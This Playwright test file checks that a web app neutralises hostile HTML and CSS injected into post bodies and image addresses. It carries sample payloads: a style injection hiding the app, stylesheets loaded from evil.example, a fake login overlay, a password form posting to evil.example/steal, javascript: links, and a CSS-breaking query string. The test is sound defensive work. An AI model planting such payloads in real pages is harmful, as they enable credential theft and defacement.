// Texts from the server are content, never layout: hostile post bodies and picture addresses
// must not restyle the app, plant a form, or make the page load anything from another site.
import type { Route } from '@playwright/test';
import { expect, test } from './fixtures';
import { signIn } from './shellHelpers';

/**
 * Only the first paragraph is harmless, and it must survive. The others try, in turn, a style
 * sheet, an outside link, a box laid over the page, a password form, an outside picture and a
 * script address.
 */
const HOSTILE_BODY = [
  '<p>Plain words stay.</p>',
  '<style>#app{visibility:hidden!important}@import url(https://evil.example/a.css);</style>',
  '<link rel="stylesheet" href="https://evil.example/b.css">',
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Session expired, log in here</div>',
  '<form action="https://evil.example/steal"><input type="password" name="p"><button>Log in</button></form>',
  '<img src="javascript:alert(1)" srcset="https://evil.example/p2.png 2x" alt="">',
  '<a href="javascript:alert(1)">a bad link</a>',
].join('');
/**
 * Pasted unescaped into a style sheet, `;}` would end the current rule, the `*` rule would hide
 * everything, and `.q{a:` would swallow what follows.
 */
const HOSTILE_PICTURE_QUERY = '?x=0;}*{visibility:hidden!important}.q{a:&y=50';

/** Answers every GraphQL request from the stand-in, with each post made hostile on the way. */
async function hostilePosts(route: Route) {
  const response = await route.fetch();
  const text = await response.text();
  // The reviver visits each key at any depth, so the queries' shapes need not be known. It also
  // means any string under these two keys is replaced, wherever it occurs.
  const hostile = JSON.parse(text, (key, value: unknown) => {
    // An empty picture address stays empty. Otherwise the old query is dropped first, so
    // `a.png?x=1` becomes `a.png` plus the hostile query.
    if (key === 'featuredImage' && typeof value === 'string' && value)
      return value.split('?')[0] + HOSTILE_PICTURE_QUERY;
    if (key === 'body' && typeof value === 'string') return HOSTILE_BODY;
    return value;
  }) as unknown;
  // Passing the response along keeps its status and headers while the body is replaced.
  await route.fulfill({ response, body: JSON.stringify(hostile) });
}

test('hostile post bodies and picture addresses change nothing outside their text', async ({
  page,
  baseURL,
}) => {
  const offSite: string[] = [];
  page.on('request', (request) => {
    // The event fires when a request is issued, so an attempt counts even if it then fails. The
    // ending also matches subdomains.
    if (new URL(request.url()).hostname.endsWith('evil.example')) offSite.push(request.url());
  });
  // Routed before signing in, so the first answers the app gets are already altered.
  await page.route('**/graphql', hostilePosts);

  const appIsShown = () =>
    page.evaluate(() => getComputedStyle(document.getElementById('app')!).visibility);

  await signIn(page, baseURL!, 'member', `redirect_path=${encodeURIComponent('/news')}`);
  await page.waitForURL(`${baseURL}/news`);
  const cards = page.locator('.card-box a[href*="/post/"]');
  await expect(cards.first()).toBeVisible();
  expect(await appIsShown()).toBe('visible');
  // No picture got a position from its address.
  const positions = await page
    .locator('.card-box a[href*="/post/"] > div:first-child')
    .evaluateAll((boxes) => boxes.map((box) => getComputedStyle(box).backgroundPosition));
  expect(positions.length).toBeGreaterThan(0);
  // The set folds equal values together: if each card has `0% 0%` one entry is left, and a single
  // differing card adds a second.
  expect(new Set(positions)).toEqual(new Set(['0% 0%']));

  await cards.first().click();
  await page.waitForURL(/\/post\/\d+$/);
  const body = page.locator('.body').first();
  await expect(body).toContainText('Plain words stay.');
  // The words of the overlay stay as text; the checks below show that its styling is gone.
  await expect(body).toContainText('Session expired, log in here');
  expect(await appIsShown()).toBe('visible');
  await expect(
    page.locator('.body style, .body link, .body form, .body input, .body button'),
  ).toHaveCount(0);
  await expect(page.locator('.body [style]')).toHaveCount(0);
  // `static` is the default position, so the text sits in the flow of the post and covers nothing.
  expect(
    await body.getByText('Session expired').evaluate((el) => getComputedStyle(el).position),
  ).toBe('static');
  // The pattern matches any value, even an empty one, so the link must have no `href` at all.
  await expect(body.getByText('a bad link')).not.toHaveAttribute('href', /.*/);
  // Looks through the page's style elements too, since an injected rule could sit outside the
  // post's body.
  expect(
    await page
      .locator('style')
      .evaluateAll((sheets) =>
        sheets.some((s) => /evil\.example|#app\{visibility/.test(s.textContent ?? '')),
      ),
  ).toBe(false);
  // Checked last, so that it covers requests from both the list and the opened post.
  expect(offSite).toEqual([]);
});
